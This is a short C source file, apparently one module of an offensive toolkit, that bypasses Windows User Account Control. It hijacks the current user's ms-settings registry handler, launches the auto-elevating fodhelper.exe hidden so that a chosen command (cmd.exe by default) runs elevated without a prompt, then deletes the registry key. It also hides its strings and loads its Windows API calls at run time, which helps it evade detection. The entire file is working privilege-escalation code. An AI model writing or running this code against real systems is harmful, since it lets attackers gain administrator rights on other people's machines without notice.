/* Runs a command elevated without a prompt: points the user's ms-settings
 * handler at it and starts the auto-elevating fodhelper.exe, then removes
 * the handler again. */
#include "fin.h"

#include <shellapi.h>

#define APIS(X)                                                                          \
  X(advapi32, LONG, RegCreateKeyExA, (HKEY, LPCSTR, DWORD, LPSTR, DWORD, REGSAM,         \
    LPSECURITY_ATTRIBUTES, PHKEY, LPDWORD))                                              \
  X(advapi32, LONG, RegSetValueExA, (HKEY, LPCSTR, DWORD, DWORD, const BYTE *, DWORD))   \
  X(advapi32, LONG, RegDeleteTreeA, (HKEY, LPCSTR))                                      \
  X(advapi32, LONG, RegCloseKey, (HKEY))                                                 \
  X(shell32, HINSTANCE, ShellExecuteA, (HWND, LPCSTR, LPCSTR, LPCSTR, LPCSTR, INT))
FIN_TABLE(APIS)

int fin_main(int argc, char **argv) {
  char key[96], root[64], dx[32], fod[64];
  const char *cmd = argc > 1 ? argv[1] : "C:\\Windows\\System32\\cmd.exe";
  HKEY k;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  fin_str(FIN_T(hijack, "Software\\Classes\\ms-settings\\Shell\\Open\\command"), key, sizeof key);
  if (A.RegCreateKeyExA(HKEY_CURRENT_USER, key, 0, NULL, 0, KEY_WRITE, NULL, &k, NULL)) return 1;
  A.RegSetValueExA(k, NULL, 0, REG_SZ, (const BYTE *)cmd, (DWORD)strlen(cmd) + 1);
  A.RegSetValueExA(k, fin_str(FIN_T(delegate, "DelegateExecute"), dx, sizeof dx), 0, REG_SZ, (const BYTE *)"", 1);
  A.RegCloseKey(k);
  A.ShellExecuteA(NULL, "open", fin_str(FIN_T(fodhelper, "C:\\Windows\\System32\\fodhelper.exe"), fod, sizeof fod),
                  NULL, NULL, SW_HIDE);
  Sleep(3000);
  A.RegDeleteTreeA(HKEY_CURRENT_USER, fin_str(FIN_T(msroot, "Software\\Classes\\ms-settings"), root, sizeof root));
  return 0;
}
